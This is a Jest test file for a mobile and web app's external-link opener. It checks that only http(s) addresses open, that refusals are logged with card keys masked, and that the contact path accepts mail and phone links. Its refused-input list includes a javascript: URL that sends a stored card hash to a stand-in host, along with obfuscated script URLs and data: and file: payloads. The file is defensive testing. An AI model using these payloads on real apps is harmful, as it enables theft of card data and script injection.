/*
 * Runs the same cases against the device and the browser version of the opener, so that both keep
 * one rule. Opened addresses land in one list and page navigations in another, whichever platform
 * call made them. Refused addresses must leave both lists empty, reject with the refusal error and
 * reach the error report. The contact path for mail and phone links is checked separately and
 * accepts a different set of schemes.
 */
import * as Linking from 'expo-linking';

import * as urzadzenie from '../otwieranie_zewnetrzne';
import * as przegladarka from '../otwieranie_zewnetrzne.web';
import { RaportBledowFake, raportBledow } from '../raport_bledow';
import { AdresOdrzucony } from '../regula_otwierania';
import { globalne } from '../../../__tests__/pomocnicze/falszywki';

// The one rule for addresses leaving the app, on both platforms: http(s) as the app's own parser
// reads it goes out; anything else opens nothing, is logged masked, and fails as unopenable.
let raport: RaportBledowFake;
let otwarte: string[];
let przypisane: string[];
/**
 * The global object, whose window property is swapped for each test and put back afterwards.
 */
const okno = globalne();
const poprzednieOkno = okno.window;

beforeEach(() => {
  raport = new RaportBledowFake();
  raportBledow.ustaw(raport);
  otwarte = [];
  przypisane = [];
  jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
  // The comma expression records the address and then resolves to true, as the real call does on
  // success.
  jest.spyOn(Linking, 'openURL').mockImplementation(async (a) => (otwarte.push(a), true as const));
  okno.window = {
    // Returns an object because window.open gives null when the browser blocks the window.
    open: (a: string) => (otwarte.push(a), {}),
    location: { href: 'http://127.0.0.1:4201/', assign: (a: string) => void przypisane.push(a) },
  };
});
afterEach(() => {
  jest.restoreAllMocks();
  // Restoring mocks undoes the Linking spies only; the window was assigned by hand and needs its
  // own way back.
  okno.window = poprzednieOkno;
});

const platformy = [
  ['device', urzadzenie],
  ['browser', przegladarka],
] as const;

/**
 * Covers scripts hidden by case or whitespace, other schemes, addresses without a scheme, web
 * addresses with no host or a space in it, blank texts, and values that are not texts at all. The
 * last group reaches the opener through a cast, since types do not hold for data at run time.
 */
const ODRZUCANE: readonly unknown[] = [
  'javascript:fetch("https://inny.example/?k="+localStorage.getItem("hashKarty"))',
  'JavaScript:alert(1)',
  ' \tjava\nscript:alert(1)',
  'data:text/html,<script>alert(1)</script>',
  'file:///data/data/app/shared_prefs',
  'intent://scan/#Intent;scheme=zxing;end',
  'blob:http://127.0.0.1:4201/0b1c',
  'vbscript:msgbox(1)',
  '//inny.example/strona',
  '/n-profil.xrpage',
  'https://',
  'http://a b.example/',
  '',
  '   ',
  null,
  undefined,
  42,
];

describe.each(platformy)('%s', (_nazwa, p) => {
  // The address goes out as written, with upper case kept; only surrounding whitespace is trimmed.
  test.each([
    ['https://bilety.example.pl/bilet.pdf?id=7', 'https://bilety.example.pl/bilet.pdf?id=7'],
    ['HTTP://Karta.Example.pl:8080/a', 'HTTP://Karta.Example.pl:8080/a'],
    ['  https://x.example/\n', 'https://x.example/'],
  ])('%p goes out as %p', async (adres, wychodzi) => {
    await p.otworzPozaAplikacja(adres);
    expect(otwarte).toEqual([wychodzi]);
  });

  test.each(ODRZUCANE.map((a) => [a]))('%p opens nothing, is logged masked and fails as unopenable', async (adres) => {
    await expect(p.otworzPozaAplikacja(adres as string)).rejects.toThrow(AdresOdrzucony);
    // The second call checks the message, since one toThrow tests either the class or the text.
    // Callers that look for the "Could not launch" wording thus see a refusal like any other
    // failure to open.
    await expect(p.otworzPozaAplikacja(adres as string)).rejects.toThrow('Could not launch');
    expect([otwarte, przypisane]).toEqual([[], []]);
    const log = raport.bledy.map((b) => b.opis).join('\n');
    expect(log).toContain('odrzucono adres');
  });

  test('a card key in a refused address is masked in the log', async () => {
    // The value after the key parameter must not appear in the report, even though the refusal
    // itself is logged.
    await expect(p.otworzPozaAplikacja('javascript:x?hashKlienta=SEKRET123')).rejects.toThrow(AdresOdrzucony);
    expect(raport.bledy.map((b) => b.opis).join()).not.toContain('SEKRET123');
  });

  // A web address is refused here although the main path takes it, and so is "mailto:" with no
  // recipient.
  test.each([
    ['mailto:biuro@karta.example.pl', true],
    ['tel:+48123456789', true],
    ['javascript:alert(1)', false],
    ['https://x.example/', false],
    ['mailto:', false],
  ])('the contact path takes %p: %p', async (adres, bierze) => {
    const proba = p.otworzAdresKontaktu(adres);
    if (bierze) await proba;
    else await expect(proba).rejects.toThrow(AdresOdrzucony);
    // Both lists are joined because a contact link may leave through an opened window or through a
    // page navigation.
    expect([...otwarte, ...przypisane]).toEqual(bierze ? [adres] : []);
  });
});

test('device: an http(s) address nothing takes fails with "Could not launch"', async () => {
  // Overrides the default answer of the setup: the address passes the rule, but no app accepts it.
  jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(false);
  await expect(urzadzenie.otworzPozaAplikacja('https://x.example/')).rejects.toThrow('Could not launch');
  expect(otwarte).toEqual([]);
});
